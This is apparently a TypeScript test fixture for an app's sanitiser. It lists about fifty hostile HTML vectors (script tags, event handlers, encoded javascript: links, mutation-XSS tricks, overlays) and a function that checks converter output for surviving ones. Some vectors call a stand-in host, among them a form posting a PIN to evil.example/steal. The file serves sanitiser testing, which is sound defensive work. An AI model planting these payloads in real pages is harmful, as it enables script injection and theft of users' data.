// Hostile server text that every screen showing server HTML or Markdown must render harmless,
// and the check of what came out. Each screen's tests run the whole table through its own
// converter; a vector that passes through one of them is a fault of that screen.

export interface HostileVector {
  name: string;
  html: string;
}

const JS = 'javascript:window.__hostileRan=1';

export const HOSTILE_SERVER_HTML: readonly HostileVector[] = [
  // Scripts and handlers.
  { name: 'script element', html: '<p>a</p><script>window.__hostileRan=1</script>' },
  { name: 'script in upper case with a source', html: '<SCRIPT SRC="https://evil.example/x.js"></SCRIPT>' },
  { name: 'image error handler', html: '<img src="x" onerror="window.__hostileRan=1">' },
  { name: 'handler on a paragraph', html: '<p onclick="window.__hostileRan=1" onmouseover="x()">tap</p>' },
  { name: 'handler after a slash', html: '<img/src="https://a.example/p.png"/onerror=alert(1)>' },
  { name: 'body onload', html: '<body onload="window.__hostileRan=1"><p>b</p></body>' },
  { name: 'details ontoggle', html: '<details open ontoggle="window.__hostileRan=1"><summary>s</summary></details>' },
  // Addresses in every case and encoding.
  { name: 'javascript: link', html: `<a href="${JS}">j</a>` },
  { name: 'JavaScript: in mixed case', html: '<a href="JaVaScRiPt:alert(1)">j</a>' },
  { name: 'javascript: behind a tab entity', html: '<a href="java&#x09;script:alert(1)">j</a>' },
  { name: 'javascript: by decimal entities', html: '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">j</a>' },
  { name: 'javascript: by hex entities without semicolons', html: '<a href="&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A;alert(1)">j</a>' },
  { name: 'javascript: behind a newline and leading space', html: '<a href="  \njava\nscript:alert(1)">j</a>' },
  { name: 'javascript: by a named colon entity', html: '<a href="javascript&colon;alert(1)">j</a>' },
  { name: 'data: link', html: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">d</a>' },
  { name: 'DATA: picture in upper case', html: '<img src="DATA:image/svg+xml,<svg onload=alert(1)>">' },
  { name: 'vbscript: link', html: '<a href="vbscript:msgbox(1)">v</a>' },
  { name: 'VBScript: by entities', html: '<a href="&#86;BScript:msgbox(1)">v</a>' },
  { name: 'file: and intent: links', html: '<a href="file:///etc/passwd">f</a><a href="intent://scan#Intent;end">i</a>' },
  // SVG and MathML.
  { name: 'svg onload', html: '<svg onload="window.__hostileRan=1"><circle r="4"></circle></svg>' },
  { name: 'svg script with xlink', html: '<svg><script xlink:href="data:,alert(1)"></script><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>' },
  { name: 'svg foreignObject carrying HTML', html: '<svg><foreignObject><iframe srcdoc="<script>alert(1)</script>"></iframe></foreignObject></svg>' },
  { name: 'math with an html link', html: '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>' },
  { name: 'math href', html: '<math href="javascript:alert(1)"><mi>x</mi></math>' },
  // Mutation tricks.
  { name: 'noscript title break-out', html: '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>' },
  { name: 'nested form and math mutation', html: '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>' },
  { name: 'textarea break-out', html: '<textarea></textarea><img src=x onerror=alert(1)></textarea>' },
  { name: 'template content', html: '<template><img src=x onerror=alert(1)></template><p>t</p>' },
  // Frames, forms and page-changing elements.
  { name: 'iframe with srcdoc', html: '<iframe srcdoc="&lt;script&gt;parent.__hostileRan=1&lt;/script&gt;"></iframe>' },
  { name: 'frame and frameset', html: '<frameset><frame src="https://evil.example"></frameset>' },
  { name: 'form posting elsewhere', html: '<form action="https://evil.example/steal" method="post"><input name="pin"><button>Gửi</button></form>' },
  { name: 'formaction on a button', html: '<button formaction="javascript:alert(1)">b</button><input type="submit" formaction="https://evil.example">' },
  { name: 'select and textarea', html: '<select><option>1</option></select><textarea>t</textarea><input type="image" src="https://a.example/i.png">' },
  { name: 'meta refresh', html: '<meta http-equiv="refresh" content="0;url=https://evil.example">' },
  { name: 'base href', html: '<base href="https://evil.example/"><a href="/x">x</a>' },
  { name: 'link stylesheet', html: '<link rel="stylesheet" href="https://evil.example/s.css">' },
  { name: 'style element', html: '<style>body{display:none}</style><p>s</p>' },
  { name: 'object and embed', html: '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">' },
  // Styles that cover the screen or fetch.
  { name: 'fixed overlay', html: '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Đè lên</div>' },
  { name: 'absolute overlay in upper case', html: '<div style="POSITION: ABSOLUTE; top: 0; left: 0; width: 100vw; height: 100vh">x</div>' },
  { name: 'transform and negative margin', html: '<p style="transform:translateY(-500px);margin-top:-2000px">m</p>' },
  { name: 'url() background', html: '<p style="background:url(https://evil.example/track.png)">u</p>' },
  { name: 'url() hidden by a css escape', html: '<p style="background-image: u\\72l(https://evil.example/t.png)">e</p>' },
  { name: 'expression and comment', html: '<p style="color: red; width: expression(alert(1)); /* */ background: u/**/rl(x)">c</p>' },
  // Addresses in other attributes.
  { name: 'srcset with a script address', html: '<img src="https://a.example/p.png" srcset="javascript:alert(1) 1x, data:image/png;base64,AA 2x">' },
  { name: 'picture sources', html: '<picture><source srcset="data:image/png;base64,AA"><img src="https://a.example/p.png"></picture>' },
  { name: 'target and ping', html: '<a href="https://a.example" target="_top" ping="https://evil.example">t</a>' },
  { name: 'dom clobbering by id and name', html: '<img name="getElementById" src="https://a.example/p.png"><a id="cookie" href="https://a.example">c</a>' },
];

const FORBIDDEN_ELEMENTS = 'script,iframe,frame,frameset,form,input,button,select,option,textarea,object,embed,applet,style,link,meta,base,svg,math,template,noscript,source,picture';
const FORBIDDEN_STYLE = /position|z-index|transform|url\s*\(|expression|\\|inset|\dv[hw]|vmin|vmax|margin/i;
const ADDRESS_ATTRIBUTES = ['href', 'src', 'action', 'formaction', 'srcset', 'srcdoc', 'xlink:href', 'data', 'ping', 'background', 'poster'];
const SAFE_ADDRESS = /^(?:https?:\/\/|tel:|mailto:|xyz\.zuvo\.driver:|zuvodriver:)/i;

/**
 * What is wrong with a converter's output, empty when nothing is: an element, a handler, a style
 * or an address that could run code, leave the module, cover its buttons or fetch. Scheme-less
 * targets (a phone number) pass only with `schemelessTargets`.
 */
export function hostileFaultsOf(html: string, { schemelessTargets = false }: { schemelessTargets?: boolean } = {}): string[] {
  const faults: string[] = [];
  const holder = document.createElement('div');
  holder.innerHTML = html;
  for (const element of holder.querySelectorAll(FORBIDDEN_ELEMENTS)) faults.push(`element <${element.tagName.toLowerCase()}>`);
  for (const element of holder.querySelectorAll('*')) {
    for (const attribute of [...element.attributes]) {
      const name = attribute.name.toLowerCase();
      if (name.startsWith('on')) faults.push(`handler ${name}`);
      if (name === 'style' && FORBIDDEN_STYLE.test(attribute.value)) faults.push(`style "${attribute.value}"`);
      if (name === 'id' || name === 'name' || name === 'target') faults.push(`attribute ${name}`);
      if (ADDRESS_ATTRIBUTES.includes(name)) {
// eslint-disable-next-line no-control-regex -- the very characters a browser skips
        const value = attribute.value.replace(/[\u0000-\u0020]/g, '');
        const schemeless = !/^[a-z][a-z\d+.-]*:/i.test(value) && !value.startsWith('//');
        const safe = name === 'src' ? /^https?:\/\//i.test(value) : name === 'href' && (SAFE_ADDRESS.test(value) || (schemelessTargets && schemeless));
        if (!safe) faults.push(`${name}="${attribute.value}"`);
      }
    }
  }
  // What survived must read the same when parsed again: no markup that mutates on re-parsing.
  const again = document.createElement('div');
  again.innerHTML = holder.innerHTML;
  if (again.innerHTML !== holder.innerHTML) faults.push('output changes when parsed again');
  return faults;
}
